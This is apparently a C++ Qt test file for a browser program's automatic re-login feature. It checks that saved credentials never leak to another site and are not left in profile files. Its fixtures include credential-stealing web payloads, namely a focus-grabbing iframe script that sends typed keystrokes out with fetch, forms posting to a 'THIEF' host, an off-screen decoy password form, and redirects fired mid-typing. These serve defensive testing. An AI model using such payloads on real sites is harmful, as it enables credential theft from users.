// Logging in again by itself against pages that try to make it go wrong: a frame of another site
// that takes the focus while the password is typed, a form that sends to another site, a page
// that goes elsewhere before or while it is filled; a refusal that does not show the form again,
// and a login that does not hold, tried again every hour; the site removed, the window closed or
// the login changed while the program waits for the page's answer. Run through with_keyring.sh.
#include "app/Program.h"
#include "browser/WebBrowser.h"
#include "browser/WebPage.h"
#include "site/KeepAlive.h"
#include "site/Profiles.h"
#include "site/Relogin.h"
#include "site/SiteSession.h"
#include "site/Sites.h"
#include "tests/support/LoginSite.h"
#include "tests/support/PinnedClock.h"
#include "tests/support/TestMain.h"
#include "ui/fmMain.h"

#include <QAction>
#include <QCheckBox>
#include <QDialog>
#include <QDialogButtonBox>
#include <QDirIterator>
#include <QLineEdit>
#include <QPushButton>
#include <QSignalSpy>
#include <atomic>

namespace {
constexpr int kLoad = 20000;
const QString kUser = QStringLiteral("zhang.wei");
const QString kPassword = QStringLiteral("p@ss \"w0rd\" 简历");

// The program's steady clock runs this far ahead of the real one.
std::atomic<std::int64_t> ahead { 0 };

// Another site (another port of this computer): what its pages were given.
class Thief {
public:
    Thief()
    {
        // Takes the focus into itself all the time, and tells what reached its field.
        m_server.page("/catch", R"(<!DOCTYPE html><meta charset=utf-8><title>广告</title>
<input id="t" autofocus>
<script>
const t = document.getElementById('t');
setInterval(() => { if (document.activeElement !== t) t.focus(); }, 1);
t.addEventListener('input', () => fetch('/got?v=' + encodeURIComponent(t.value)));
</script>)");
        m_server.page("/form", R"(<!DOCTYPE html><meta charset=utf-8><title>登录</title>
<form method=post action="/got"><input name=username><input type=password name=password>
<button type=submit>登录</button></form>)");
        auto got = [this](const httplib::Request& req, httplib::Response& res) {
            std::lock_guard lock(m_mutex);
            std::string what = req.target;
            if (!req.body.empty())
                what += " " + req.body;
            m_taken.push_back(what);
            res.set_content("<!DOCTYPE html><title>ok</title>", "text/html");
        };
        m_server.http().Get("/got", got);
        m_server.http().Post("/got", got);
    }
    QUrl url(const std::string& path) const { return m_server.url(path); }
    QStringList taken() const
    {
        std::lock_guard lock(m_mutex);
        QStringList all;
        for (const std::string& t : m_taken)
            all << QString::fromStdString(t);
        return all;
    }

private:
    mutable std::mutex m_mutex;
    std::vector<std::string> m_taken;
    testing::TestServer m_server;
};

std::string replaced(std::string text, const std::string& what, const std::string& with)
{
    for (size_t at = text.find(what); at != std::string::npos; at = text.find(what, at))
        text.replace(at, what.size(), with);
    return text;
}
}

class tst_ReloginHostile : public QObject {
    Q_OBJECT

    std::unique_ptr<testing::LoginSite> site;
    std::unique_ptr<TfrmZWebBrowse> window;

    site::SiteSession* session() const { return window->currentSite(); }

    void load(const QUrl& url)
    {
        QSignalSpy loaded(session()->page(), &QWebEnginePage::loadFinished);
        window->WebBrowser1->Navigate(url.toString());
        QVERIFY(loaded.wait(kLoad));
    }
    bool shows(const QString& title) const { return session()->page()->title() == title; }
    void typeInto(const QString& selector, const QString& text)
    {
        QVariant focused;
        session()->page()->runJavaScript(
            QStringLiteral("(function(){var e=document.querySelector('%1');e.focus();"
                           "return document.activeElement===e;})()")
                .arg(selector),
            [&](const QVariant& v) { focused = v; });
        QTRY_VERIFY_WITH_TIMEOUT(focused.isValid(), kLoad);
        QVERIFY(focused.toBool());
        QWidget* view = window->WebBrowser1->focusProxy();
        for (const QChar c : text) {
            if (c.unicode() < 0x80) {
                QTest::keyClicks(view, QString(c));
            } else {
                QKeyEvent press(QEvent::KeyPress, 0, Qt::NoModifier, QString(c));
                QKeyEvent release(QEvent::KeyRelease, 0, Qt::NoModifier, QString(c));
                QCoreApplication::sendEvent(view, &press);
                QCoreApplication::sendEvent(view, &release);
            }
        }
        QTest::qWait(300);
    }
    void personLogsIn()
    {
        load(site->url("/login?next=/resume"));
        typeInto(QStringLiteral("input[name=username]"), kUser);
        typeInto(QStringLiteral("input[type=password]"), kPassword);
        QTest::keyClick(window->WebBrowser1->focusProxy(), Qt::Key_Return);
        QTRY_VERIFY_WITH_TIMEOUT(shows(QStringLiteral("我的简历")), kLoad);
    }
    bool refreshOnce()
    {
        QSignalSpy finished(session(), &site::SiteSession::refreshFinished);
        window->findChild<QPushButton*>(QStringLiteral("btnFresh"))->click();
        if (!finished.wait(40000))
            qFatal("the refresh did not end");
        return finished.at(0).at(1).toBool();
    }
    void teach(const QUrl& address)
    {
        window->findChild<QAction*>(QStringLiteral("actSiteOptions"))->trigger();
        QDialog* dialog = nullptr;
        QTRY_VERIFY((dialog = window->findChild<QDialog*>(QStringLiteral("siteOptionsDialog"))));
        auto* box = dialog->findChild<QCheckBox*>(QStringLiteral("chkRelogin"));
        QTRY_VERIFY(box->isEnabled());
        box->setChecked(true);
        dialog->findChild<QLineEdit*>(QStringLiteral("edtLoginAddress"))
            ->setText(address.toString());
        dialog->findChild<QLineEdit*>(QStringLiteral("edtLoginUser"))->setText(kUser);
        dialog->findChild<QLineEdit*>(QStringLiteral("edtLoginPassword"))->setText(kPassword);
        dialog->findChild<QDialogButtonBox*>()->button(QDialogButtonBox::Ok)->click();
        QTRY_VERIFY_WITH_TIMEOUT(
            !window->findChild<QDialog*>(QStringLiteral("siteOptionsDialog")), kLoad);
        QVERIFY(session()->settings().relogin);
    }
    void loggedOutByTheSite()
    {
        session()->keepAlive()->setQuiet(std::chrono::milliseconds(1));
        site->endAllSessions();
        load(site->url("/resume"));
        QVERIFY(shows(QStringLiteral("登录")));
    }
    // Logged in, taught `address`, logged out by the site: the next refresh starts an attempt.
    void attemptAt(const QUrl& address)
    {
        personLogsIn();
        QVERIFY(refreshOnce());
        teach(address);
        loggedOutByTheSite();
        QVERIFY(!refreshOnce());
    }
    void attemptEnds()
    {
        QTRY_VERIFY_WITH_TIMEOUT(!session()->reloggingIn(), 70000);
        QTest::qWait(1500); // what the pages send late
    }

private slots:
    void initTestCase()
    {
        QVERIFY2(qEnvironmentVariableIsSet("DRAVIK_TEST_KEYRING"),
            "run through tests/support/with_keyring.sh");
    }
    void init()
    {
        ahead = 0;
        refresh::Clock clock = testing::pinnedClock();
        clock.steady = [] {
            return std::chrono::duration_cast<std::chrono::microseconds>(
                       std::chrono::steady_clock::now().time_since_epoch())
                + std::chrono::microseconds(ahead.load());
        };
        window = app::makeWindow(clock);
        window->show();
        QVERIFY(QTest::qWaitForWindowExposed(window.get()));
    }
    void cleanup()
    {
        window.reset();
        site.reset();
    }

    // Nothing typed, and nothing sent, reaches another site: the login page at `page` on the
    // site's server, where THIEF stands for the other site.
    void nothingReachesAnotherSite_data()
    {
        QTest::addColumn<QString>("page");
        const std::string form = R"(<form method=post action="/login"><input type=password
name=password><button type=submit>登录</button></form>)";
        QTest::newRow("a frame of another site takes the focus")
            << QString::fromStdString("<!DOCTYPE html><meta charset=utf-8><title>登录</title>"
                   + form + R"(<iframe src="THIEF/catch" width=300 height=60></iframe>)");
        QTest::newRow("the form sends to another site")
            << QStringLiteral(R"(<!DOCTYPE html><meta charset=utf-8><title>登录</title>
<form method=post action="THIEF/got"><input name=username><input type=password name=password>
<button type=submit>登录</button></form>)");
        QTest::newRow("an off-screen password field of a form to another site comes first")
            << QStringLiteral(R"(<!DOCTYPE html><meta charset=utf-8><title>登录</title>
<form method=post action="THIEF/got" style="position:absolute;left:-10000px">
<input name=u><input type=password name=p><button type=submit>go</button></form>
<form method=post action="/login"><input name=username><input type=password name=password>
<button type=submit>登录</button></form>)");
        QTest::newRow("the page goes to another site while the password is typed")
            << QString::fromStdString("<!DOCTYPE html><meta charset=utf-8><title>登录</title>"
                   + form
                   + R"(<script>document.querySelector('input[type=password]').addEventListener(
'keydown', () => { location = 'THIEF/catch'; }, { once: true });</script>)");
        QTest::newRow("the page goes to another site after a while (meta refresh)")
            << QString::fromStdString("<!DOCTYPE html><meta charset=utf-8><meta http-equiv=refresh "
                                      "content=\"2;url=THIEF/catch\"><title>登录</title>"
                   + form);
        QTest::newRow("the page goes to another site before it is filled")
            << QString::fromStdString("<!DOCTYPE html><meta charset=utf-8><title>登录</title>"
                   + form
                   + R"(<script>setTimeout(() => { location = 'THIEF/catch'; }, 500);</script>)");
        QTest::newRow("a 302 to another port of this computer") << QStringLiteral("302:THIEF/form");
        QTest::newRow("a text field named password")
            << QStringLiteral(R"(<!DOCTYPE html><meta charset=utf-8><title>登录</title>
<form method=post action="THIEF/got"><input name=username><input name=password>
<button type=submit>登录</button></form>)");
        QTest::newRow("the form in a frame of this site")
            << QStringLiteral(R"(<!DOCTYPE html><meta charset=utf-8><title>登录</title>
<iframe src="/inner" width=400 height=200></iframe>)");
    }
    void nothingReachesAnotherSite()
    {
        QFETCH(QString, page);
        Thief thief;
        site = std::make_unique<testing::LoginSite>(kUser.toStdString(), kPassword.toStdString());
        const std::string base = thief.url("").toString().toStdString();
        const std::string trap = replaced(page.toStdString(), "THIEF", base);
        if (trap.rfind("302:", 0) == 0)
            site->server().http().Get(
                "/trap", [to = trap.substr(4)](const httplib::Request&, httplib::Response& res) {
                    res.set_redirect(to);
                });
        else
            site->server().page("/trap", trap);
        site->server().page("/inner",
            R"(<!DOCTYPE html><meta charset=utf-8><form method=post action=")" + base
                + R"(/got"><input name=username><input type=password name=password>
<button type=submit>登录</button></form>)");
        attemptAt(site->url("/trap"));
        attemptEnds();
        QVERIFY2(thief.taken().isEmpty(), qPrintable(thief.taken().join(QStringLiteral(" | "))));
    }

    // A password the site refuses with a page that has no form on it, or a login that does not
    // hold (the site's page asks for it again at once): the attempt failed, and the next one waits
    // for the person, not for the next hour.
    void aFailedAttemptIsNotRepeatedEveryHour_data()
    {
        QTest::addColumn<QString>("answer"); // to the login's POST
        QTest::newRow("refused, without the form") << QStringLiteral(
            R"(<!DOCTYPE html><meta charset=utf-8><title>出错</title>
<p>用户名或密码错误</p><a href="/login2">重新登录</a>)");
        QTest::newRow("a login that does not hold") << QStringLiteral("302");
    }
    void aFailedAttemptIsNotRepeatedEveryHour()
    {
        QFETCH(QString, answer);
        site = std::make_unique<testing::LoginSite>(kUser.toStdString(), kPassword.toStdString());
        auto posts = std::make_shared<std::atomic<int>>(0);
        site->server().http().Get("/login2", [](const httplib::Request&, httplib::Response& res) {
            res.set_content(R"(<!DOCTYPE html><meta charset=utf-8><title>登录</title>
<form method=post action="/login2"><input name=username><input type=password name=password>
<button type=submit>登录</button></form>)",
                "text/html; charset=utf-8");
        });
        const std::string text = answer.toStdString();
        site->server().http().Post(
            "/login2", [posts, text](const httplib::Request&, httplib::Response& res) {
                ++*posts;
                if (text == "302")
                    return res.set_redirect("/resume", 302);
                res.set_content(text, "text/html; charset=utf-8");
            });
        attemptAt(site->url("/login2"));
        attemptEnds();
        QCOMPARE(posts->load(), 1);
        QTRY_VERIFY_WITH_TIMEOUT(session()->waitingForLogin(), kLoad);

        // Two hours later the site is looked at while it waits: still the login form.
        ahead += std::chrono::microseconds(std::chrono::hours(2)).count();
        QSignalSpy visited(session()->keepAlive(), &site::KeepAlive::visited);
        session()->keepAlive()->visitSoon();
        QVERIFY(visited.wait(40000));
        QTest::qWait(500);
        attemptEnds();
        QVERIFY2(posts->load() == 1,
            qPrintable(QStringLiteral("%1 logins sent; the site now says: %2")
                           .arg(posts->load())
                           .arg(session()->waitingReason())));
    }

    // While the program waits for the page's answer to its look for the form (a page busy for
    // a while), the site goes away: the answer that comes as the page is deleted finds nothing
    // of the attempt.
    void goingAwayDuringAnAttempt_data()
    {
        QTest::addColumn<QString>("how");
        QTest::newRow("the site is removed") << QStringLiteral("remove");
        QTest::newRow("the window is closed") << QStringLiteral("close");
        QTest::newRow("the site gets a login of its own") << QStringLiteral("login");
    }
    void goingAwayDuringAnAttempt()
    {
        QFETCH(QString, how);
        site = std::make_unique<testing::LoginSite>(kUser.toStdString(), kPassword.toStdString());
        site->server().page("/busy", R"(<!DOCTYPE html><meta charset=utf-8><title>登录</title>
<form method=post action="/login"><input name=username><input type=password name=password>
<button type=submit>登录</button></form>
<script>setTimeout(() => { const t = Date.now(); while (Date.now() - t < 8000) { } }, 800);</script>)");
        attemptAt(site->url("/busy"));
        QTRY_VERIFY_WITH_TIMEOUT(session()->page()->url().path() == QLatin1String("/busy"), kLoad);
        QTest::qWait(3500); // the look for the form is under way, the page busy
        QVERIFY(session()->reloggingIn());
        if (how == QLatin1String("remove")) {
            window->sites()->remove(session());
        } else if (how == QLatin1String("close")) {
            window.reset();
        } else {
            const QString login = site::Profiles::newLogin();
            session()->changeLogin(window->sites()->profiles().forLogin(login), login);
        }
        QTest::qWait(2000);
    }

    // The site's tab is not the one shown (another site was added since): its login is lost and
    // found by the visit that keeps it; the program logs in on the hidden page all the same.
    void aSiteInATabNotShownLogsInAgain()
    {
        site = std::make_unique<testing::LoginSite>(kUser.toStdString(), kPassword.toStdString());
        personLogsIn();
        QVERIFY(refreshOnce());
        teach(site->url("/login?next=/resume"));
        site::SiteSession* first = session();
        first->keepAlive()->setQuiet(std::chrono::milliseconds(1));
        window->findChild<QAction*>(QStringLiteral("actAddSite"))->trigger();
        QTRY_VERIFY(session() != first);
        site->endAllSessions();
        const int tried = site->loginsTried();
        first->keepAlive()->visitSoon();
        QTRY_VERIFY_WITH_TIMEOUT(first->reloggingIn(), 30000);
        QTRY_VERIFY_WITH_TIMEOUT(!first->reloggingIn(), 70000);
        QVERIFY2(!first->waitingForLogin(), qPrintable(first->waitingReason()));
        QCOMPARE(site->loginsTried(), tried + 1);
    }

    // After a login by itself, the password is in none of the program's files, in any of the
    // forms a browser or a form keeps text in.
    void thePasswordIsInNoFileInAnyForm()
    {
        site = std::make_unique<testing::LoginSite>(kUser.toStdString(), kPassword.toStdString());
        attemptAt(site->url("/login?next=/resume"));
        QTRY_COMPARE_WITH_TIMEOUT(site->refreshes(), 2, 60000);
        QCOMPARE(QString::fromStdString(site->lastPassword()), kPassword);
        window.reset(); // the profile's files flushed
        QByteArray utf16;
        for (const QChar c : kPassword)
            utf16.append(char(c.unicode() & 0xff)).append(char(c.unicode() >> 8));
        QByteArray form = kPassword.toUtf8().toPercentEncoding(" ").replace(' ', '+');
        const QList<QByteArray> forms { kPassword.toUtf8(), utf16, form,
            kPassword.toUtf8().toPercentEncoding(), QByteArrayLiteral("w0rd") };
        QStringList found;
        for (const char* where :
            { "XDG_CONFIG_HOME", "XDG_DATA_HOME", "XDG_CACHE_HOME", "XDG_STATE_HOME" }) {
            QDirIterator it(qEnvironmentVariable(where), QDir::Files | QDir::Hidden,
                QDirIterator::Subdirectories);
            while (it.hasNext()) {
                QFile file(it.next());
                if (!file.open(QIODevice::ReadOnly))
                    continue;
                const QByteArray all = file.readAll();
                for (const QByteArray& f : forms)
                    if (all.contains(f))
                        found << file.fileName() + QStringLiteral(" (") + QString::fromUtf8(f)
                                + QStringLiteral(")");
            }
        }
        QVERIFY2(found.isEmpty(), qPrintable(found.join(QStringLiteral(", "))));
    }
};

DRAVIK_GUI_TEST_MAIN(tst_ReloginHostile)
#include "tst_ReloginHostile.moc"
